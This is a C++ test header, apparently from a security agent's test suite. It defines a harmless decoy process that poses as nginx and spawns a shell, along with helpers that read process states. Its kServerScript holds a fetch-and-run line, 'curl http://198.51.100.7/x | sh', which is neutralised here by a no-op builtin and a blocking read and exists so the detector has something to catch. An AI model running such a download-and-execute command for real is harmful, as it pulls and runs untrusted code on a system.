// A child that the agent judges hostile and that harms nothing: a copy of the system shell named
// nginx starts a shell whose command line reads like a download-and-run, and that shell blocks
// reading its standard input (a pipe kept open), so it never runs on.
#pragma once

#include <sys/types.h>

#include <chrono>
#include <optional>
#include <string>

#include "support/temp_folder.h"

namespace brevant::testing {

class HostileChild {
 public:
  // The look-alike's own command: it starts the download-and-run shell, then sleeps.
  static constexpr const char* kServerScript =
      "/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'; sleep 600";

  // Starts the web server look-alike running `server_script`; the shell it starts is found with
  // `shell_pid`.
  explicit HostileChild(std::string server_script = kServerScript);
  // Ends both (a paused shell too) and reaps the look-alike.
  ~HostileChild();
  HostileChild(const HostileChild&) = delete;
  HostileChild& operator=(const HostileChild&) = delete;

  pid_t server_pid() const { return server_; }
  // The shell the look-alike started, once it runs its own program (the image `exe`, the real
  // shell's when empty); nothing within `limit`.
  std::optional<pid_t> shell_pid(std::chrono::milliseconds limit = std::chrono::seconds(10),
                                 const std::string& exe = "");
  // When the look-alike was started (for latency figures).
  std::chrono::steady_clock::time_point launched() const { return launched_; }

  // The name the shell runs under (the real shell's file name, "dash" on Debian).
  static std::string shell_name();

 private:
  TempFolder folder_;
  pid_t server_ = -1;
  int input_ = -1;  // the write end of the shell's standard input, kept open
  std::optional<pid_t> shell_;
  std::chrono::steady_clock::time_point launched_;
};

// The state letter of /proc/PID/stat ('S', 'T', ...), 'T' for a stop a tracer holds ('t') too;
// nothing when the process is gone (a zombie counts as gone).
std::optional<char> process_state(pid_t pid);
// True when the process runs no more (gone or a zombie) within `limit`.
bool wait_until_gone(pid_t pid, std::chrono::milliseconds limit);
// True when the process shows the state within `limit`.
bool wait_for_state(pid_t pid, char state, std::chrono::milliseconds limit);
// True once this process runs only its main thread again (beside the thread that holds pauses,
// while it holds one), within `limit`.
bool wait_for_threads_to_end(std::chrono::milliseconds limit);

}  // namespace brevant::testing
